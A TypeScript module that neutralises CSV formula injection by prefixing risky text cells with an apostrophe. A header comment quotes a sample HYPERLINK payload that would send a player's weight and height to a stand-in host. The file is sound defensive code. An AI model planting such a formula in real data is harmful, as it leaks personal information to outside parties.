// A text cell that a spreadsheet would read as a formula is written so that it reads as text.
// Profile texts and answer texts come from players and bank authors: `=HYPERLINK("http://x/?v="
// &E2&F2)` typed at sign-up would otherwise become a live link carrying the row's weight and
// height when a researcher opens players.csv.

// The characters that make a spreadsheet start a formula (Tab and CR too, where a leading
// blank is trimmed), and their full-width forms, which some spreadsheets fold into them.
const FORMULA_START = new Set([
  "=",
  "+",
  "-",
  "@",
  "\t",
  "\r",
  "\uFF1D",
  "\uFF0B",
  "\uFF0D",
  "\uFF20",
]);

// A number typed as text ("-3", "-0.5") is no formula: a spreadsheet reads it as the number.
const PLAIN_NUMBER = /^-[0-9]+([.,][0-9]+)?([eE][-+]?[0-9]+)?$/;

/**
 * The text as it is written into a CSV cell: a leading `'` before a text a spreadsheet would
 * run, which every spreadsheet shows as text and hides; anything else as it is. Numbers are
 * never passed here: they are written as numbers.
 */
export function inertText(text: string): string {
  const first = text[0];
  if (first === undefined || !FORMULA_START.has(first)) return text;
  if (first === "-" && PLAIN_NUMBER.test(text)) return text;
  return `'${text}`;
}

/** csv-stringify's caster for texts: a changed cell is also quoted, so the `'` stays inside it. */
export function castText(text: string): string | { value: string; quoted: true } {
  const written = inertText(text);
  return written === text ? text : { value: written, quoted: true };
}
